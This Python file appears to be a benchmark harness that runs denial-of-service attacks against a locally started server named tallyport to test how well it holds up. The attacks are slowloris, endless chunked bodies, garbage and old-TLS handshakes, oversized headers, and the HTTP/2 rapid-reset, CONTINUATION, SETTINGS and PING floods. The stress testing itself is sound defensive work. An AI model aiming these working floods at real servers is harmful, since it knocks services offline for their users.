# Hostile raw clients for bench/attack.sh: each attack opens its own loopback connections to
# tallyport, misbehaves for a bounded number of frames, bytes or seconds, and prints one line
# "ATTACK key=value ..." that the script reads (figures) and judges. Python 3 standard library
# only: the ssl module with ALPN for HTTP/2, frames packed by hand.
#
#   attack_client.py ATTACK -addr 127.0.0.1:8443 [-n N] [-seconds S] [-key K]
#
# Connection attacks (n connections, held at most `seconds`; how many the server closed):
#   slowloris    TLS, a request line, then one header byte per connection every second
#   chunked      TLS, POST /v1/events with a chunked body that never ends (a chunk every 0.5 s)
#   nohandshake  TCP only, nothing sent
#   garbage      random bytes (half of them behind a TLS record header); read until closed
#   oldtls       hand-made ClientHellos of SSL 3.0, TLS 1.0 and 1.1 (and 1.2 as the control)
#   plainhttp    a plain HTTP/1.1 request to the TLS port
#   bigheaders   HTTP/1.1 requests with 2 MiB of headers: one huge header, and 256 of 8 KiB
# HTTP/2 floods (one connection, at most n frames or `seconds`):
#   rapidreset   HEADERS of a POST /v1/events then RST_STREAM(CANCEL), stream after stream
#   continuation HEADERS without END_HEADERS, then CONTINUATION frames of 16 KiB without end
#   settings     SETTINGS frames, their acknowledgements never read
#   ping         PING frames, their answers never read
# Certificates are not verified: the server was started next to this client.
import os
import socket
import ssl
import struct
import sys
import threading
import time


def parse_args(argv):
    if len(argv) < 2:
        sys.exit("usage: attack_client.py ATTACK -addr HOST:PORT [-n N] [-seconds S] [-key K]")
    opts = {"attack": argv[1], "addr": "127.0.0.1:8443", "n": 1, "seconds": 10.0, "key": ""}
    rest = argv[2:]
    while rest:
        if len(rest) < 2 or rest[0][1:] not in opts:
            sys.exit("bad flag %s" % rest[0])
        name, value = rest[0][1:], rest[1]
        opts[name] = type(opts[name])(value) if name != "addr" else value
        rest = rest[2:]
    host, port = opts["addr"].rsplit(":", 1)
    opts["host"], opts["port"] = host, int(port)
    return opts


def tls_context(alpn):
    ctx = ssl.SSLContext(ssl.PROTOCOL_TLS_CLIENT)
    ctx.check_hostname = False
    ctx.verify_mode = ssl.CERT_NONE
    ctx.set_alpn_protocols(alpn)
    return ctx


def tcp(o, timeout=10):
    s = socket.create_connection((o["host"], o["port"]), timeout=timeout)
    s.setsockopt(socket.IPPROTO_TCP, socket.TCP_NODELAY, 1)
    return s


def tls(o, alpn=("http/1.1",), timeout=10):
    return tls_context(list(alpn)).wrap_socket(tcp(o, timeout), server_hostname="localhost")


def report(attack, **figures):
    print(attack + " " + " ".join("%s=%s" % kv for kv in figures.items()), flush=True)


def closed_by_peer(s):
    """True when the peer closed `s` (or reset it); False while it is open with nothing to read."""
    s.setblocking(False)
    try:
        data = s.recv(65536)
        return data == b""
    except (ssl.SSLWantReadError, BlockingIOError):
        return False
    except (OSError, ssl.SSLError):
        return True
    finally:
        s.setblocking(True)


def dribble(o, conns, first, step, every):
    """Sends `first` on every connection, then `step` every `every` seconds until `seconds`
    pass or all are closed. Returns (closed, seconds until the last close, answers seen)."""
    open_ = []
    for s in conns:
        try:
            s.sendall(first)
            open_.append(s)
        except OSError:
            pass
    closed = len(conns) - len(open_)
    answers = {}
    start = time.monotonic()
    last_close = 0.0
    while open_ and time.monotonic() - start < o["seconds"]:
        time.sleep(every)
        still = []
        for s in open_:
            gone = False
            try:
                s.setblocking(False)
                data = s.recv(65536)
                if data == b"":
                    gone = True
                else:
                    status = data.split(b"\r\n", 1)[0].decode("latin-1")[:40].replace(" ", "_")
                    answers[status] = answers.get(status, 0) + 1
            except (ssl.SSLWantReadError, BlockingIOError):
                pass
            except (OSError, ssl.SSLError):
                gone = True
            if not gone:
                try:
                    s.setblocking(True)
                    s.settimeout(2)
                    s.sendall(step)
                except (OSError, ssl.SSLError):
                    gone = True
            if gone:
                closed += 1
                last_close = time.monotonic() - start
                s.close()
            else:
                still.append(s)
        open_ = still
    for s in open_:
        s.close()
    seen = ",".join("%s:%d" % kv for kv in answers.items()) or "none"
    return closed, last_close, seen


def open_many(o, make):
    conns = []
    failed = 0
    for _ in range(o["n"]):
        try:
            conns.append(make())
        except (OSError, ssl.SSLError):
            failed += 1
    return conns, failed


def attack_slowloris(o):
    conns, failed = open_many(o, lambda: tls(o))
    head = b"GET /v1/health HTTP/1.1\r\nHost: localhost\r\nX-Slow: "
    closed, last, seen = dribble(o, conns, head, b"a", 1.0)
    report("slowloris", opened=len(conns), failed=failed, closed=closed, last_close_s="%.1f" % last,
           answers=seen)


def attack_chunked(o):
    conns, failed = open_many(o, lambda: tls(o))
    head = ("POST /v1/events HTTP/1.1\r\nHost: localhost\r\nAuthorization: Bearer %s\r\n"
            "Transfer-Encoding: chunked\r\n\r\n1\r\n[\r\n" % o["key"]).encode()
    closed, last, seen = dribble(o, conns, head, b"1\r\n \r\n", 0.5)
    report("chunked", opened=len(conns), failed=failed, closed=closed, last_close_s="%.1f" % last,
           answers=seen)


def attack_nohandshake(o):
    conns, failed = open_many(o, lambda: tcp(o))
    closed, last, seen = dribble(o, conns, b"", b"", 1.0)
    report("nohandshake", opened=len(conns), failed=failed, closed=closed,
           last_close_s="%.1f" % last, answers=seen)


def read_until_closed(s, limit):
    """Reads until the peer closes or `limit` seconds pass; returns (bytes read, closed)."""
    s.settimeout(0.5)
    got = b""
    end = time.monotonic() + limit
    while time.monotonic() < end:
        try:
            data = s.recv(65536)
        except socket.timeout:
            continue
        except OSError:
            return got, True
        if not data:
            return got, True
        got += data
    return got, False


def attack_garbage(o):
    closed = 0
    replies = 0
    for i in range(o["n"]):
        s = tcp(o)
        junk = os.urandom(16384)
        if i % 2:
            junk = b"\x16\x03\x01\x40\x00" + junk  # a handshake record of 16 KiB of noise
        try:
            s.sendall(junk)
        except OSError:
            pass
        got, was_closed = read_until_closed(s, 5)
        closed += was_closed
        replies += len(got)
        s.close()
    report("garbage", connections=o["n"], closed=closed, reply_bytes=replies)


def client_hello(version):
    """A ClientHello whose only version is `version` (no supported_versions extension)."""
    ciphers = [0xC02B, 0xC02C, 0xC009, 0xC00A, 0x002F, 0x0035, 0x000A]
    ext = b""
    ext += struct.pack("!HHH", 0x000A, 6, 4) + struct.pack("!HH", 0x001D, 0x0017)  # groups
    ext += struct.pack("!HHB", 0x000B, 2, 1) + b"\x00"  # ec_point_formats: uncompressed
    sigalgs = struct.pack("!HHH", 0x0403, 0x0804, 0x0401)
    ext += struct.pack("!HHH", 0x000D, len(sigalgs) + 2, len(sigalgs)) + sigalgs
    name = b"localhost"
    sni = struct.pack("!HBH", len(name) + 3, 0, len(name)) + name
    ext += struct.pack("!HH", 0x0000, len(sni)) + sni
    body = struct.pack("!H", version) + os.urandom(32) + b"\x00"
    body += struct.pack("!H", 2 * len(ciphers)) + b"".join(struct.pack("!H", c) for c in ciphers)
    body += b"\x01\x00" + struct.pack("!H", len(ext)) + ext
    hs = b"\x01" + struct.pack("!I", len(body))[1:] + body
    return b"\x16" + struct.pack("!HH", min(version, 0x0301), len(hs)) + hs


def hello_answer(o, version):
    s = tcp(o)
    try:
        s.sendall(client_hello(version))
        got, _ = read_until_closed(s, 5)
    finally:
        s.close()
    if len(got) >= 11 and got[0] == 0x16 and got[5] == 0x02:
        return "serverhello-%04x" % struct.unpack("!H", got[9:11])[0]
    if len(got) >= 7 and got[0] == 0x15:
        return "alert-%d" % got[6]
    return "closed" if not got else "other"


def attack_oldtls(o):
    names = {0x0300: "ssl3", 0x0301: "tls1.0", 0x0302: "tls1.1", 0x0303: "tls1.2"}
    report("oldtls", **{names[v]: hello_answer(o, v) for v in names})


def attack_plainhttp(o):
    s = tcp(o)
    s.sendall(b"GET /v1/health HTTP/1.1\r\nHost: localhost\r\n\r\n")
    got, closed = read_until_closed(s, 5)
    s.close()
    if got[:1] == b"\x15":
        kind = "alert"
    elif got.startswith(b"HTTP/"):
        kind = "http:" + got.split(b"\r\n")[0].decode("latin-1").replace(" ", "_")
    else:
        kind = "none" if not got else "other"
    report("plainhttp", reply=kind, reply_bytes=len(got), closed=int(closed))


def big_header_answer(o, headers):
    s = tls(o)
    try:
        s.sendall(b"GET /v1/health HTTP/1.1\r\nHost: localhost\r\n")
        for i in range(0, len(headers), 65536):
            s.sendall(headers[i:i + 65536])
        s.sendall(b"\r\n")
    except (OSError, ssl.SSLError):
        pass
    try:
        got, _ = read_until_closed(s, 10)
    except (OSError, ssl.SSLError):
        got = b""
    s.close()
    return got.split(b"\r\n")[0].decode("latin-1").replace(" ", "_") if got else "closed"


def attack_bigheaders(o):
    huge = b"X-Huge: " + b"a" * (2 << 20) + b"\r\n"
    many = b"".join(b"X-Pad-%d: %s\r\n" % (i, b"b" * 8192) for i in range(256))
    report("bigheaders", one_huge=big_header_answer(o, huge), many=big_header_answer(o, many))


# --- HTTP/2 ---
PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
DATA, HEADERS, RST_STREAM, SETTINGS, PING, GOAWAY, CONTINUATION = 0, 1, 3, 4, 6, 7, 9
END_STREAM, END_HEADERS, ACK = 0x1, 0x4, 0x1


def frame(kind, flags, stream, payload=b""):
    return struct.pack("!I", len(payload))[1:] + struct.pack("!BBI", kind, flags, stream) + payload


def hpack_int(value, prefix_bits, first):
    limit = (1 << prefix_bits) - 1
    if value < limit:
        return bytes([first | value])
    out = [first | limit]
    value -= limit
    while value >= 128:
        out.append(value % 128 + 128)
        value //= 128
    out.append(value)
    return bytes(out)


def hpack_literal(name, value):
    """A literal header field without indexing, new name, no Huffman coding."""
    return (b"\x00" + hpack_int(len(name), 7, 0) + name + hpack_int(len(value), 7, 0) + value)


def request_block(o, path=b"/v1/events"):
    block = b"\x83\x87"  # :method POST, :scheme https (static table)
    block += b"\x04" + hpack_int(len(path), 7, 0) + path  # :path, name from the static table
    block += b"\x01" + hpack_int(9, 7, 0) + b"localhost"  # :authority
    block += hpack_literal(b"authorization", b"Bearer " + o["key"].encode())
    return block


class H2:
    """One HTTP/2 connection; a reader thread drains what the server sends (or not) and notes
    GOAWAY and the end of the connection."""

    def __init__(self, o, read=True):
        self.s = tls(o, alpn=("h2",))
        if self.s.selected_alpn_protocol() != "h2":
            raise SystemExit("the server did not agree to h2")
        self.s.settimeout(5)
        self.goaway = None
        self.closed = False
        self.stalled = False
        self.s.sendall(PREFACE + frame(SETTINGS, 0, 0))
        if read:
            threading.Thread(target=self._drain, daemon=True).start()

    def _drain(self):
        buf = b""
        while True:
            try:
                data = self.s.recv(65536)
            except socket.timeout:
                continue
            except (OSError, ssl.SSLError):
                data = b""
            if not data:
                self.closed = True
                return
            buf += data
            while len(buf) >= 9:
                length = struct.unpack("!I", b"\x00" + buf[:3])[0]
                if len(buf) < 9 + length:
                    break
                if buf[3] == GOAWAY and self.goaway is None:
                    self.goaway = struct.unpack("!I", buf[13:17])[0] if length >= 8 else -1
                buf = buf[9 + length:]

    def send(self, data):
        """False once the server closed the connection or stopped reading for 5 s."""
        if self.closed:
            return False
        try:
            self.s.sendall(data)
            return True
        except socket.timeout:
            self.stalled = True
            return False
        except (OSError, ssl.SSLError):
            self.closed = True
            return False


def flood(o, name, conn, make_frames):
    """Sends make_frames(i) for i = 0.. until n frames, `seconds`, or the server stops taking
    them; reports frames sent, how long, whether the server ended the connection."""
    start = time.monotonic()
    sent = 0
    stopped = "limit"
    while sent < o["n"] and time.monotonic() - start < o["seconds"]:
        if not conn.send(make_frames(sent)):
            stopped = "server closed" if conn.closed else "server stopped reading"
            break
        sent += 1
    took = time.monotonic() - start
    # Give the reader a moment to see GOAWAY or the close that the flood provoked.
    for _ in range(20):
        if conn.closed:
            break
        time.sleep(0.1)
    if conn.closed and stopped == "limit":
        stopped = "limit, then closed"
    goaway = "none" if conn.goaway is None else str(conn.goaway)
    report(name, sent=sent, seconds="%.1f" % took, stopped=stopped.replace(" ", "_"),
           goaway=goaway)
    conn.s.close()


def attack_rapidreset(o):
    conn = H2(o)
    block = request_block(o)
    cancel = struct.pack("!I", 8)

    def frames(i):
        stream = 2 * i + 1
        return frame(HEADERS, END_HEADERS, stream, block) + frame(RST_STREAM, 0, stream, cancel)
    flood(o, "rapidreset", conn, frames)


def attack_continuation(o):
    conn = H2(o)
    conn.send(frame(HEADERS, 0, 1, request_block(o)))
    piece = b"".join(hpack_literal(b"x-c%03d" % i, b"v" * 1000) for i in range(16))

    flood(o, "continuation", conn, lambda i: frame(CONTINUATION, 0, 1, piece))


def attack_settings(o):
    conn = H2(o, read=False)
    payload = struct.pack("!HI", 0x3, 100)  # MAX_CONCURRENT_STREAMS
    flood(o, "settings", conn, lambda i: frame(SETTINGS, 0, 0, payload) * 16)


def attack_ping(o):
    conn = H2(o, read=False)
    flood(o, "ping", conn, lambda i: frame(PING, 0, 0, struct.pack("!Q", i)) * 16)


def main():
    o = parse_args(sys.argv)
    attack = globals().get("attack_" + o["attack"])
    if attack is None:
        sys.exit("unknown attack " + o["attack"])
    try:
        attack(o)
    except (OSError, ssl.SSLError) as e:
        report(o["attack"], error=str(e).replace(" ", "_"))


if __name__ == "__main__":
    main()
